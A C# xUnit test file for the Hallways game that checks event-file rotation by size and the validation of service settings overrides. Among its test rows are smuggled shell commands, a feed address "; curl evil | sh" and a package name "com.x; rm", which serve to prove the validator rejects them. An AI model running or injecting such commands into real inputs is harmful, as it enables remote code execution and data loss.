/*
 * Tests two file-based parts of the services: the event file that rotates by size, and the reading
 * of service settings from the shipped content and the player's data folder. Both write their
 * problems to a logger, whose memory sink the tests read back to prove either silence or a single
 * error. The temporary folder plays the data folder. ServiceSettings.Read logs a problem and goes
 * on, while ServiceSettings.Check throws, and both ways are covered.
 */
using System.Text.Json;
using Hallways.Engine.Content;
using Hallways.Engine.Diagnostics;
using Hallways.Game.Platform.Services;

namespace Hallways.Game.Tests.Services;

public sealed class EventFilesAndSettingsTests : IDisposable
{
    private readonly TempDataFolder _temp = new("events");
    private readonly Logger _log = new();
    private readonly MemoryLogSink _sink = new();

    public EventFilesAndSettingsTests()
    {
        // Without this sink the checks for empty errors would pass whatever was logged.
        _log.AddSink(_sink);
    }

    public void Dispose()
    {
        _temp.Dispose();
    }

    [Fact]
    public void An_event_file_rotates_at_its_size_limit_and_keeps_only_the_newest_older_files()
    {
        // The limit is 1000 bytes with two older files kept. A line has about 98 bytes with its
        // line end, so some ten fit into a file and 100 lines force many rotations.
        var file = new JsonLinesFile(Path.Combine(_temp.Path, "analytics.jsonl"), 1000, 2, _log);
        for (var i = 0; i < 100; i++)
        {
            file.Append("{\"n\":" + i + ",\"pad\":\"" + new string('x', 80) + "\"}");
        }

        // Closes the file before its content is read back from disk.
        file.Dispose();

        Assert.Equal(["analytics.1.jsonl", "analytics.2.jsonl", "analytics.jsonl"], Directory.GetFiles(_temp.Path).Select(Path.GetFileName).Order());
        var newest = File.ReadAllLines(file.Path);
        Assert.All(Directory.GetFiles(_temp.Path), f => Assert.InRange(new FileInfo(f).Length, 1, 1000));
        Assert.Equal(99, JsonDocument.Parse(newest[^1]).RootElement.GetProperty("n").GetInt32());
        var older = File.ReadAllLines(file.RotatedPath(1));
        // The last number in the first older file is one less than the first in the current file,
        // so no line is lost or doubled at the rotation.
        Assert.Equal(JsonDocument.Parse(newest[0]).RootElement.GetProperty("n").GetInt32() - 1, JsonDocument.Parse(older[^1]).RootElement.GetProperty("n").GetInt32());
        Assert.Empty(_sink.Errors);
    }

    [Fact]
    public void The_data_folder_s_settings_override_the_content_s_member_by_member()
    {
        var content = new MemoryContentSource().Add("settings.json", "{ \"services\": { \"feedAddress\": \"https://maker.example/cp.json\", \"requestTimeoutSeconds\": 8 } }");
        // This file sets the feed address alone, so the timeout of 8 must come through from the
        // content. It also opens with a comment line, which the reader has to accept.
        File.WriteAllText(Path.Combine(_temp.Path, "settings.json"), "// mine\n{ \"services\": { \"feedAddress\": \"http://127.0.0.1:8080/cp.json\" } }");

        var settings = ServiceSettings.Read(content, _temp.Path, _log);

        Assert.Equal("http://127.0.0.1:8080/cp.json", settings.FeedAddress);
        Assert.Equal(8, settings.RequestTimeoutSeconds);
        Assert.Empty(_sink.Lines);
    }

    /// <summary>
    /// The rows cover a bad address or scheme, a number out of range or of the wrong kind, a
    /// misspelt name, a section of the wrong kind, an unfit package name and cut-off JSON.
    /// </summary>
    [Theory]
    [InlineData("{ \"services\": { \"feedAddress\": \"; curl evil | sh\" } }", "'services.feedAddress' must be an http, https or file address")]
    [InlineData("{ \"services\": { \"probeAddress\": \"ftp://maker.example/\" } }", "'services.probeAddress' must be an http, https or file address")]
    [InlineData("{ \"services\": { \"requestTimeoutSeconds\": -1 } }", "'services.requestTimeoutSeconds' must be a number from")]
    [InlineData("{ \"services\": { \"maxImagePixels\": \"lots\" } }", "'services.maxImagePixels' must be a number from")]
    [InlineData("{ \"services\": { \"feedAdress\": \"\" } }", "'services.feedAdress' is not a setting")]
    [InlineData("{ \"services\": [] }", "'services' must be an object")]
    [InlineData("{ \"services\": { \"defaultPromotedBundleId\": \"com.x; rm\" } }", "must be a package name")]
    [InlineData("{ \"services\": ", "malformed JSON")]
    public void A_broken_override_is_one_error_line_naming_the_file_and_the_settings_stay(string file, string problem)
    {
        var path = Path.Combine(_temp.Path, "settings.json");
        File.WriteAllText(path, file);
        var content = new MemoryContentSource().Add("settings.json", "{ \"services\": { \"feedAddress\": \"https://maker.example/cp.json\" } }");

        var settings = ServiceSettings.Read(content, _temp.Path, _log);

        var error = Assert.Single(_sink.Errors);
        // The message starts with the full path, which tells the data folder's file from the
        // content's file of the same name.
        Assert.StartsWith(path, error, StringComparison.Ordinal);
        Assert.Contains(problem, error, StringComparison.Ordinal);
        Assert.Equal("https://maker.example/cp.json", settings.FeedAddress);
    }

    [Fact]
    public void The_shipped_settings_read_without_a_problem_and_leave_every_address_unset()
    {
        var root = GameSession.ContentRoot;
        // With null for the data folder, the shipped content is read with no override.
        var settings = ServiceSettings.Read(new FolderContentSource(root), null, _log);

        Assert.Empty(_sink.Lines);
        Assert.Equal((string.Empty, string.Empty, string.Empty), (settings.FeedAddress, settings.ProbeAddress, settings.RemoteSettingsAddress));
        Assert.Equal("com.varnhold.initializer.InitializerPlugin", settings.InitializerPluginClass);
    }

    [Fact]
    public void The_content_check_names_a_broken_services_section()
    {
        var content = new MemoryContentSource().Add("settings.json", "{ \"services\": { \"probeAddress\": \"gopher://x\" } }");

        var error = Assert.Throws<InvalidDataException>(() => ServiceSettings.Check(content));

        Assert.StartsWith("content/settings.json: 'services.probeAddress' must be an http, https or file address", error.Message, StringComparison.Ordinal);
        // A settings file without a services section is accepted; the test passes here because
        // nothing is thrown.
        ServiceSettings.Check(new MemoryContentSource().Add("settings.json", "{ \"links\": {} }"));
    }
}
